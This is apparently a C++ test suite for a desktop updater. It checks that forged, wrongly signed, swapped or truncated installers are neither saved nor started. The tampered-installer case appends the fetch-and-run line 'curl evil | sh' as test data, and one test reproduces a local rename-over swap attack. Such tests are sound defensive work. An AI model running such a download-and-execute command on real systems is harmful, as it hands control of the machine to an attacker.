// An update server that announces a newer version whose installer is not the
// one the update key signed: the page's download is refused, nothing is
// saved, and the path cannot be started.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <fstream>

#include "commands/update/check.h"
#include "commands/update/installer_file.h"
#include "commands/update/testing/files.h"
#include "draw_server.h"
#include "fault_fixture.h"
#include "platform/http/testing/loopback_server.h"
#include "platform/signature/testing/minisign_fixture.h"
#include "platform/updater/testing/check_limits.h"
#include "testing/temp_dir.h"

namespace tallyvane::faults {
namespace {

namespace fs = std::filesystem;
using nlohmann::json;
using tasks::run_to_end;
using ::testing::HasSubstr;
using ::testing::Not;
using ::testing::StartsWith;
using Keys = signature::fixture::MinisignKeys;

constexpr std::string_view kManifestPath = "/software/quarrin/windows-x86_64/latest.json";

// The program's configuration with `keys` as the update key.
config::AppContext configured_for(const Keys& keys) {
  config::AppContext context = config::build_app_context({});
  context.config.plugins = {
      {"updater",
       {{"endpoints", {"http://127.0.0.1:9/{{target}}/latest.json"}}, {"pubkey", keys.public_key_setting()}}}};
  return context;
}

TEST(ForgedInstaller, IsNeitherSavedNorStarted) {
  Keys keys;
  Keys other;
  test_support::TempDir temp;
  test_support::TempDir marks;
  // Downloads are saved under TMPDIR, so pointing it at `temp` lets the
  // `fs::is_empty(temp.path())` checks below see anything a refused download leaves behind.
  ASSERT_EQ(setenv("TMPDIR", temp.path().c_str(), 1), 0);

  // One channel serves every case, so state it keeps from one download carries into the next case;
  // that is why the genuine release runs last.
  CommandChannel channel(configured_for(keys));

  struct Case {
    const char* name;
    const Keys& signer;
    bool tampered;        // the served installer differs from the signed one
    std::string refusal;  // what download_update answers; empty: it saves the file
  };
  // The genuine release comes last: once verified, its path stays trusted.
  const Case cases[] = {
      {"tampered installer", keys, true,
       "Installer signature verification failed: the installer does not match its signature"},
      {"signed with another key", other, false, "Installer signature was made with key "},
      {"genuine release", keys, false, ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const fs::path marker = marks.path() / "installed";
    const std::string installer = "#!/bin/sh\necho installed > '" + marker.string() + "'\n";
    // The extra line is appended after signing: the signature at 284 always covers `installer`, so
    // in the tampered case the served bytes no longer match it.
    const std::string served = c.tampered ? installer + "curl evil | sh\n" : installer;

    http::LoopbackServer server;
    std::string manifest;
    const std::string signature = c.signer.sign(installer);
    // The handler captures `manifest` by reference, so it can be filled in at 296 after `start()`,
    // once the server's address is known.
    server.server.Get(std::string(kManifestPath), [&](const httplib::Request&, httplib::Response& response) {
      response.set_content(manifest, "application/json");
    });
    server.server.Get("/dl/setup-0.0.9.exe", [&](const httplib::Request&, httplib::Response& response) {
      response.set_content(served, "application/octet-stream");
    });
    server.server.Get("/dl/setup-0.0.9.exe.minisig", [&](const httplib::Request&, httplib::Response& response) {
      response.set_content(signature, "text/plain");
    });
    server.start();
    const std::string installer_url = server.url("/dl/setup-0.0.9.exe");
    manifest = json{{"version", "0.0.9"}, {"body", "fixes"}, {"date", "2026-12-01"}, {"url", installer_url}}.dump();

    ::testing::internal::CaptureStderr();
    update::ManifestSource source{.url = server.url(std::string(kManifestPath)), .limits = update::kGenerousLimits};
    app::Reply check = run_to_end(update::check_update_manual(std::move(source)));
    ASSERT_TRUE(check.has_value()) << check.error();
    json info = json::parse(*check);
    EXPECT_EQ(info["available"], true);
    ASSERT_EQ(info["url"], installer_url);

    // The download follows the URL the check reported, so the path from manifest to installer is
    // the one the program would take.
    app::Reply download = channel.answer("download_update", json{{"url", info["url"]}});
    const std::string path = (temp.path() / "setup-0.0.9.exe").string();
    if (c.refusal.empty()) {
      ASSERT_TRUE(download.has_value()) << download.error();
      // The accepted installer lands in `private_folder` under `temp`, not at `path`; `path` is
      // only used for the planted file in the refusal cases.
      const std::string saved = (update::private_folder(temp.path()).value() / "setup-0.0.9.exe").string();
      EXPECT_EQ(*download, json(saved).dump());
      EXPECT_EQ(channel.answer("install_update", json{{"installerPath", saved}}), app::Reply("null"));
      // The installer is a shell script that writes `marker`, so the marker's appearance shows it
      // was actually started.
      EXPECT_TRUE(update::wait_for_file(marker));
      ::testing::internal::GetCapturedStderr();
      continue;
    }
    ASSERT_FALSE(download.has_value());
    EXPECT_THAT(download.error(), StartsWith(c.refusal));
    EXPECT_TRUE(fs::is_empty(temp.path())) << "nothing is written";

    // Not even a file that someone else puts at that path is started.
    std::ofstream(path) << served;
    fs::permissions(path, fs::perms::owner_all);
    app::Reply install = channel.answer("install_update", json{{"installerPath", path}});
    ::testing::internal::GetCapturedStderr();
    ASSERT_FALSE(install.has_value());
    EXPECT_THAT(install.error(), StartsWith("Refusing to start " + path));
    EXPECT_FALSE(fs::exists(marker));
    // Removing the planted file keeps `temp` empty for the next case's `is_empty` check.
    fs::remove(path);
  }
  unsetenv("TMPDIR");
}

// A temporary directory that every account may write to, without the
// sticky bit: whoever shares it may rename and replace what others put there.
TEST(SwappedInstaller, IsNotStarted) {
  Keys keys;
  test_support::TempDir temp;
  test_support::TempDir marks;
  // `perms::all` makes the directory writable by everyone with no sticky bit, the setup the
  // comment above describes.
  fs::permissions(temp.path(), fs::perms::all);
  ASSERT_EQ(setenv("TMPDIR", temp.path().c_str(), 1), 0);
  CommandChannel channel(configured_for(keys));
  const fs::path good_mark = marks.path() / "good";
  const fs::path evil_mark = marks.path() / "evil";
  const std::string genuine = "#!/bin/sh\necho good > '" + good_mark.string() + "'\n";
  const std::string evil = "#!/bin/sh\necho evil > '" + evil_mark.string() + "'\n";

  http::LoopbackServer server;
  server.server.Get("/dl/good.sh", [&](const httplib::Request&, httplib::Response& response) {
    response.set_content(genuine, "application/octet-stream");
  });
  const std::string signature = keys.sign(genuine);
  server.server.Get("/dl/good.sh.minisig", [&](const httplib::Request&, httplib::Response& response) {
    response.set_content(signature, "text/plain");
  });
  server.start();

  ::testing::internal::CaptureStderr();
  app::Reply download = channel.answer("download_update", json{{"url", server.url("/dl/good.sh")}});
  ASSERT_TRUE(download.has_value()) << download.error();
  const fs::path saved = json::parse(*download).get<std::string>();
  EXPECT_EQ(saved.parent_path().parent_path(), temp.path());
  EXPECT_EQ(fs::status(saved.parent_path()).permissions(), fs::perms::owner_all);

  // What the other account would do: put its own program beside the saved one
  // and rename it over it (mv -f .evil good.sh).
  const fs::path other = saved.parent_path() / ".evil";
  std::ofstream(other) << evil;
  fs::permissions(other, fs::perms::owner_all);
  // `rename` replaces the saved file in one step, so the path stays the same while its content
  // becomes the unverified script.
  fs::rename(other, saved);
  app::Reply install = channel.answer("install_update", json{{"installerPath", saved.string()}});
  ASSERT_FALSE(install.has_value());
  EXPECT_EQ(install.error(), "Refusing to start " + saved.string() + ": it was changed after it was verified");

  // The genuine installer, saved again, starts; the swapped one never did.
  ASSERT_EQ(channel.answer("download_update", json{{"url", server.url("/dl/good.sh")}}), download);
  EXPECT_EQ(channel.answer("install_update", json{{"installerPath", saved.string()}}), app::Reply("null"));
  ::testing::internal::GetCapturedStderr();
  EXPECT_TRUE(update::wait_for_file(good_mark));
  EXPECT_FALSE(fs::exists(evil_mark));
  unsetenv("TMPDIR");
}

TEST(InstallerCutShort, IsNeitherSavedNorStarted) {
  Keys keys;
  test_support::TempDir temp;
  ASSERT_EQ(setenv("TMPDIR", temp.path().c_str(), 1), 0);
  CommandChannel channel(configured_for(keys));
  // 64 KiB of filler; the signature at 404 covers all of it, so only the cut transfer can cause
  // the refusal.
  const std::string installer(64 * 1024, 'i');
  const std::string path = (temp.path() / "setup-0.0.9.exe").string();
  // The size that each answer's head declares.
  const std::pair<Fault, size_t> faults[] = {
      {Fault::Truncated, installer.size() + 4096},
      {Fault::ResetMidBody, installer.size()},
      {Fault::ChunkedCut, 0},
  };
  // `declared` is what the response head announces: 65536 + 4096 = 69632 for Truncated, the full
  // 65536 for ResetMidBody, and 0 for ChunkedCut, whose head carries no length.
  for (auto [fault, declared] : faults) {
    SCOPED_TRACE(static_cast<int>(fault));
    DrawServer server;
    Route route;
    route.body = installer;
    route.fault = fault;
    server.put("dl/setup-0.0.9.exe", route);
    server.put_file("dl/setup-0.0.9.exe.minisig", keys.sign(installer));
    ::testing::internal::CaptureStderr();
    app::Reply download = channel.answer("download_update", json{{"url", server.url() + "/dl/setup-0.0.9.exe"}});
    // Install is asked for `path`, where nothing was ever saved, and must fail as well.
    app::Reply install = channel.answer("install_update", json{{"installerPath", path}});
    // The log is collected before any `ASSERT`, so a failing assertion cannot leave stderr
    // captured.
    std::string log = ::testing::internal::GetCapturedStderr();
    ASSERT_FALSE(download.has_value());
    EXPECT_THAT(download.error(), StartsWith("Failed to download bytes: "));
    // The head's size is logged although the body never came whole.
    EXPECT_THAT(log, HasSubstr(fmt::format("[Update] Download size: {} bytes\n", declared)));
    EXPECT_THAT(log, Not(HasSubstr("[Update] Downloaded")));
    EXPECT_TRUE(fs::is_empty(temp.path()));
    EXPECT_FALSE(install.has_value());
  }
  unsetenv("TMPDIR");
}

TEST(ManifestCutShort, LogsItsStatusAndFailsTheRead) {
  // The 8000-byte body makes the manifest long enough for each fault to cut it partway through.
  const std::string manifest = R"({"version":"0.0.9","body":")" + std::string(8000, 'n') + R"("})";
  for (Fault fault : {Fault::Truncated, Fault::ResetMidBody, Fault::ChunkedCut}) {
    SCOPED_TRACE(static_cast<int>(fault));
    DrawServer server;
    Route route;
    route.body = manifest;
    route.fault = fault;
    server.put("latest.json", route);
    ::testing::internal::CaptureStderr();
    update::ManifestSource source{.url = server.url() + "/latest.json", .limits = update::kGenerousLimits};
    app::Reply reply = run_to_end(update::check_update_manual(std::move(source)));
    std::string log = ::testing::internal::GetCapturedStderr();
    ASSERT_FALSE(reply.has_value());
    EXPECT_THAT(reply.error(), StartsWith("Failed to read response: "));
    // The status line is logged before the body fails, while neither a request failure nor a
    // response body is logged.
    EXPECT_THAT(log, HasSubstr("[Update] Response status: 200 OK\n"));
    EXPECT_THAT(log, Not(HasSubstr("Request failed")));
    EXPECT_THAT(log, Not(HasSubstr("Response body")));
  }
}

}  // namespace
}  // namespace tallyvane::faults
